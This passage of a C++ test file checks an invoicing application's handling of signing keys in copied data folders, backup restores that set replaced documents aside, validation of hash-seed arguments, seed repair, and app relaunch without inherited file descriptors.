  EXPECT_TRUE(fs::exists(twin(today(2))));
}

// The raw text a column of the store holds.
std::string stored_text(const std::string& db_path, const std::string& query) {
  const json value = utils::sqlite::Connection::open_read_only(db_path).query_value(query);
  return value.is_string() ? value.get<std::string>() : value.dump();
}

// A data folder copied to another path, with the original gone or left there, carries its
// signing key: the settings and the rows of a store of before name their files by absolute paths
// of the old folder, and the start keeps them relative to the folder, so the copy signs with the
// key it holds, never the old folder's, and documents rendered again there print the record's
// signature.
TEST_F(Database, ACopiedDataFolderIssuesSignedWithTheKeyItCarries) {
  add_issuer();
  ASSERT_EQ(call("create_own_key")["ok"], true);
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const fs::path today = config::get_data_subdir();
  const fs::path old_folder = root() / "old_home" / ".local" / "share" / "Quorvanta" / "data";
  const std::string key_file = "keys/own_B12345674.p12";
  const std::string pdf_file = "invoices/Factura_B12345674_A-000001.pdf";
  struct Case {
    const char* name;
    fs::path written_in;
    bool old_kept;
  };
  const Case cases[] = {{"in place", today, false},
                        {"copied, the original gone", old_folder, false},
                        {"copied, the original left", old_folder, true}};
  for (const Case& c : cases) {
    {
      config::SecureConfig settings;
      ASSERT_TRUE(settings.update("own_signing_keys", [&](const json& current) {
        json keys = current;
        keys["B12345674"]["path"] = (c.written_in / key_file).string();
        return std::optional<json>(keys);
      }));
    }
    api->storage_service().with_connection([&](utils::sqlite::Connection& conn) {
      conn.execute("UPDATE invoices SET pdf_path = ? WHERE id = 1",
                   {(c.written_in / pdf_file).string()});
    });
    if (c.old_kept) {
      // The old folder's file under the key's name is not this folder's key.
      fs::create_directories((old_folder / key_file).parent_path());
      qv::testing::write_file(old_folder / key_file, "another folder's key");
    }
    api.reset();
    host.open.clear();
    open(nullptr);
    EXPECT_EQ(config::SecureConfig().get("own_signing_keys")["B12345674"]["path"], key_file)
        << c.name;
    EXPECT_EQ(stored_text(db(), "SELECT pdf_path FROM invoices WHERE id = 1"), pdf_file) << c.name;

    const json issued = call("create_invoice", {invoice_payload()});
    ASSERT_EQ(issued["ok"], true) << c.name << issued;
    const json xml = utils::sqlite::Connection::open_read_only(db()).query_value(
        "SELECT signed_xml FROM invoices ORDER BY id DESC LIMIT 1");
    EXPECT_NE(xml.dump().find("<ds:Signature"), std::string::npos) << c.name;
    // The earlier invoice's documents, gone, are rendered again signed with today's key.
    const fs::path html = today / "invoices" / "Factura_B12345674_A-000001.html";
    fs::remove(html);
    EXPECT_EQ(call("get_invoice_detail", {1})["pdf_path"], (today / pdf_file).string()) << c.name;
    const fs::path newest = api->storage_service()
                                .get_invoice_by_id(issued["invoice_id"].get<int64_t>())["pdf_path"]
                                .get<std::string>();
    for (const fs::path& document : {html, fs::path(newest).replace_extension(".html")}) {
      EXPECT_NE(qv::testing::read_file(document).find("Registro firmado"), std::string::npos)
          << c.name << " " << document;
    }
    fs::remove_all(old_folder);
  }
}

// Another installation's backup restored over a store that issued its own A-000001: the
// replaced installation's documents of that name stay in the folder, but the restored invoice
// opens its own, rendered again from its row; the replaced ones are kept aside.
TEST_F(Database, ARestoredInvoiceOpensItsOwnDocumentsNotTheReplacedOnes) {
  const auto issue_to = [&](const std::string& customer, double price) {
    json payload = invoice_payload();
    payload["recipient"]["name"] = customer;
    payload["items"] = {{{"description", "Servicio"}, {"quantity", 1}, {"unit_price", price}}};
    ASSERT_EQ(call("create_invoice", {payload})["ok"], true) << customer;
  };
  const auto text_of = [](const fs::path& file) { return qv::testing::read_file(file); };
  // The other installation, whose A-000001 is another customer's.
  add_issuer();
  issue_to("CLIENTE DE LA COPIA", 111.0);
  const std::map<std::string, fs::path> sources = {
      {".qvb", back_up()}, {".db", store_restore::copy_database(db(), root() / "copia.db")}};
  for (const auto& [road, source] : sources) {
    // A fresh installation issues its own A-000001.
    start_on(root() / road);
    issue_to("CLIENTE SUSTITUIDO", 999.0);
    const fs::path invoices = config::get_data_subdir("invoices");
    const fs::path pdf = invoices / "Factura_B12345674_A-000001.pdf";
    const fs::path html = fs::path(pdf).replace_extension(".html");
    EXPECT_NE(text_of(html).find("CLIENTE SUSTITUIDO"), std::string::npos) << road;

    ASSERT_EQ(restore(source)["ok"], true) << road;
    host.open.clear();
    open(nullptr);
    std::vector<std::string> launched;
    api->set_url_launcher([&](const std::string& uri) {
      launched.push_back(uri);
      return true;
    });
    EXPECT_EQ(call("open_invoice_pdf", {1}), json({{"ok", true}, {"path", pdf.string()}})) << road;
    EXPECT_EQ(launched, std::vector<std::string>{"file://" + pdf.string()}) << road;
    EXPECT_NE(text_of(html).find("CLIENTE DE LA COPIA"), std::string::npos) << road;
    EXPECT_EQ(text_of(html).find("CLIENTE SUSTITUIDO"), std::string::npos) << road;
    EXPECT_TRUE(qv::testing::qpdf_check_passes(pdf)) << road;
    for (const fs::path& replaced :
         {invoices / ".aside" / pdf.filename(), invoices / ".aside" / html.filename()}) {
      EXPECT_TRUE(fs::is_regular_file(replaced)) << road << " " << replaced;
    }
    EXPECT_NE(text_of(invoices / ".aside" / html.filename()).find("CLIENTE SUSTITUIDO"),
              std::string::npos)
        << road;
    // The start sets aside a record file under the restored number that names another record.
    api->render_missing_documents();
    const auto upper = [](std::string text) {
      std::transform(text.begin(), text.end(), text.begin(),
                     [](unsigned char c) { return static_cast<char>(std::toupper(c)); });
      return text;
    };
    const std::string own =
        upper(api->storage_service().get_invoice_by_id(1)["hash_value"].get<std::string>());
    for (const char* folder : {"local_xml", "aeat_xml"}) {
      const fs::path record = invoices / folder / "Factura_B12345674_A-000001.xml";
      if (fs::exists(record)) {
        EXPECT_NE(upper(text_of(record)).find(own), std::string::npos) << road << " " << record;
      }
    }
  }
}

// Another installation's store restored over one that issued its own A-000001 with its own key:
// the page's answer names every file the restore set aside, with the name each is kept under, on
// both roads; on the plain copy's road the replaced record file leaves the restored number.
// Control: the same file restored again sets nothing aside.
TEST_F(Database, ARestoreAnswersEveryFileItSetAside) {
  add_issuer();
  ASSERT_EQ(call("create_own_key")["ok"], true);
  ASSERT_EQ(call("create_invoice", {invoice_payload()})["ok"], true);
  const std::map<std::string, fs::path> sources = {
      {".qvb", back_up()}, {".db", store_restore::copy_database(db(), root() / "copia.db")}};
  const std::string record = "invoices/local_xml/Factura_B12345674_A-000001.xml";
  const std::string key = "keys/own_B12345674.p12";
  for (const auto& [road, source] : sources) {
    start_on(root() / road);
    add_issuer();
    ASSERT_EQ(call("create_own_key")["ok"], true);
    // Another amount, so that this store's A-000001 is another record even when both are
    // issued within one second (one fingerprint would be one record, kept in place).
    json other = invoice_payload();
    other["items"][0]["unit_price"] = 60.5;
    ASSERT_EQ(call("create_invoice", {other})["ok"], true);
    const fs::path data = fs::path(db()).parent_path();
    const std::string replaced = qv::testing::read_file(data / record);
    const json answer = restore(source);
    ASSERT_EQ(answer["ok"], true) << road << answer;
    const json expected = road == ".qvb" ? json::array({record, key}) : json::array({record});
    EXPECT_EQ(answer["files_aside"], expected) << road << answer;
    EXPECT_EQ(answer["files_aside_count"], expected.size()) << road;
    ASSERT_EQ(answer["set_aside"].size(), expected.size()) << road << answer;
    for (const json& kept : answer["set_aside"]) {
      const fs::path aside = data / kept["kept_as"].get<std::string>();
      EXPECT_TRUE(fs::is_regular_file(aside)) << road << kept;
      if (kept["file"] == record) {
        EXPECT_EQ(qv::testing::read_file(aside), replaced) << road;
      }
    }
    EXPECT_EQ(fs::exists(data / record), road == ".qvb") << road;

    host.open.clear();
    open(nullptr);
    const json again = restore(source);
    ASSERT_EQ(again["ok"], true) << road << again;
    EXPECT_EQ(again["files_aside"], json::array()) << road << again;
  }
}

TEST_F(Database, SeedArgumentsAreCheckedBeforeAnythingIsRead) {
  add_issuer();
  struct Case {
    std::vector<std::string> args;  // series, hash, number, date
    std::string reason;
  };
  const std::string upper = "0123456789ABCDEF0123456789ABCDEF0123456789ABCDEF0123456789ABCDEF";
  const std::vector<Case> cases = {
      {{"f1-2026", HASH, "1", "31-12-2025"}, "invalid_series"},
      {{"F1-26", HASH, "1", "31-12-2025"}, "invalid_series"},
      {{"F1-2026-A", HASH, "1", "31-12-2025"}, "invalid_series"},
      {{"F1-2026", std::string(HASH).substr(1), "1", "31-12-2025"}, "invalid_hash"},
      {{"F1-2026", std::string(HASH) + "a", "1", "31-12-2025"}, "invalid_hash"},
      {{"F1-2026", "0x" + std::string(HASH).substr(2), "1", "31-12-2025"}, "invalid_hash"},
      {{"F1-2026", "g" + std::string(HASH).substr(1), "1", "31-12-2025"}, "invalid_hash"},
      {{"F1-2026", HASH, "1", "2025-12-31"}, "invalid_date"},
      {{"F1-2026", HASH, "1", "99-99-2025"}, "invalid_date"},
      {{"F1-2026", HASH, "1", "31-02-2025"}, "invalid_date"},
      {{"F1-2026", HASH, "   ", "31-12-2025"}, "invalid_number"},
      // Overlong fields are refused before any pattern walks them.
      {{std::string(100000, 'F') + "-2026", HASH, "1", "31-12-2025"}, "invalid_series"},
      {{std::string(50, 'F') + "1234-2026", HASH, "1", "31-12-2025"}, "invalid_series"},
      {{"F1-2026", HASH + std::string(100000, 'a'), "1", "31-12-2025"}, "invalid_hash"},
      {{"F1-2026", HASH, "1", "31-12-2025" + std::string(100000, '5')}, "invalid_date"},
      {{"F1-2026", HASH, std::string(61, '7'), "31-12-2025"}, "invalid_number"},
      {{"F1-2026", HASH, "7\n8", "31-12-2025"}, "invalid_number"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(call("import_hash_seed", {c.args[0], c.args[1], c.args[2], c.args[3]}),
              (json{{"ok", false}, {"reason", c.reason}}))
        << c.args[0] << " " << c.args[1] << " " << c.args[3];
  }
  EXPECT_TRUE(api->storage_service().get_seed_records().empty());
  EXPECT_EQ(call("import_hash_seed", {"FAC12-2025", HASH, "7", "29-02-2024"}),
            (json{{"ok", true}}));
  EXPECT_EQ(api->storage_service().get_seed_records().at(0)["hash"], upper);
  // The same fingerprint under another series, and a series with an own invoice, are taken.
  EXPECT_EQ(call("import_hash_seed", {"G-2025", upper, "7", "29-02-2024"})["reason"],
            "series_already_seeded");
  ASSERT_EQ(call("create_invoice", {invoice_payload("H-2025")})["ok"], true);
  EXPECT_EQ(
      call("import_hash_seed", {"H-2025", std::string(63, 'b') + "c", "7", "01-01-2024"})["reason"],
      "series_already_seeded");
}

TEST_F(Database, ARepairedSeedHeadsTheIssuersChain) {
  EXPECT_EQ(call("repair_seed"), (json{{"ok", false}, {"reason", "no_active_nif"}}));
  add_issuer();
  ASSERT_EQ(call("import_hash_seed", {"F1-2026", HASH, "0099", "15-12-2025"}),
            (json{{"ok", true}}));
  EXPECT_EQ(call("repair_seed"), (json{{"ok", true}, {"repaired_count", 1}, {"nif", "B12345674"}}));
  EXPECT_EQ(call("repair_seed")["repaired_count"], 0);
  const json issued = call("create_invoice", {invoice_payload("F1-2026")});
  ASSERT_EQ(issued["ok"], true) << issued;
  const json row = api->storage_service().get_connection().query_one(
      "SELECT invoice_number, xml_content FROM invoices WHERE id = ?", {issued["invoice_id"]});
  EXPECT_EQ(row[0], "000100");
  const std::string xml = row[1].is_string() ? row[1].get<std::string>() : row.dump();
  EXPECT_NE(xml.find("<sum1:NumSerieFactura>0099</sum1:NumSerieFactura>"), std::string::npos)
      << xml;
  EXPECT_NE(xml.find("<sum1:FechaExpedicionFactura>15-12-2025</sum1:FechaExpedicionFactura>"),
            std::string::npos);
  EXPECT_NE(xml.find(std::string("<sum1:Huella>") + "0123456789ABCDEF"), std::string::npos);
  // A seed without an issuer whose environment already holds the issuer's records stays.
  ASSERT_EQ(call("import_hash_seed", {"K-2026", std::string(64, 'e'), "5", "01-01-2026"}),
            (json{{"ok", true}}));
  EXPECT_EQ(call("repair_seed")["repaired_count"], 0);
}

// The stand-in executable writes its arguments and open descriptors to the FIFO it is given.
class Relaunch : public Bridge {
 protected:
  void SetUp() override {
    Bridge::SetUp();
    fifo = root() / "record.fifo";
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
    stand_in = root() / "stand_in.py";
    qv::testing::write_file(stand_in,
                            "#!/usr/bin/python3\n"
                            "import json, os, sys\n"
                            "fds = sorted(int(f) for f in os.listdir('/proc/self/fd'))\n"
                            "open(os.environ['QV_RELAUNCH_RECORD'], 'w').write(\n"
                            "    json.dumps({'argv': sys.argv[1:], 'fds': fds}))\n");
    fs::permissions(stand_in, fs::perms::owner_all);
  }
  json record() {
    const int fd = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
    std::string text;
    pollfd wait{fd, POLLIN, 0};
    while (::poll(&wait, 1, 30000) > 0) {
      char buffer[4096];
      const ssize_t n = ::read(fd, buffer, sizeof buffer);
      if (n <= 0 && !text.empty()) break;
      if (n > 0) text.append(buffer, static_cast<size_t>(n));
    }
    ::close(fd);
    return json::parse(text);
  }
  fs::path fifo;
  fs::path stand_in;
};

TEST_F(Relaunch, TheNewCopyGetsOneRelaunchFlagAndNoInheritedDescriptor) {
  qv::testing::ScopedEnv env("QV_RELAUNCH_RECORD", fifo.c_str());
  const int original = ::open("/dev/null", O_RDONLY);  // not close-on-exec
  const int leaked = ::dup2(original, 57);
  api->set_relaunch_command(stand_in.string(), {"--relaunch", "--dev"});
  EXPECT_EQ(call("relaunch_app"), (json{{"ok", true}}));
  EXPECT_TRUE(window->destroyed);
  const json got = record();
  ::close(leaked);
  ::close(original);
  EXPECT_EQ(got["argv"], (json{"--dev", "--relaunch"}));
  for (const json& fd : got["fds"]) EXPECT_LT(fd.get<int>(), 4) << got;
}

TEST_F(Relaunch, AMissingExecutableLeavesTheWindowOpen) {
  api->set_relaunch_command((root() / "gone").string(), {});
  const json answer = call("relaunch_app");
  EXPECT_EQ(answer["reason"], "spawn_failed");
  EXPECT_FALSE(window->destroyed);
}

}  // namespace
}  // namespace qv::api
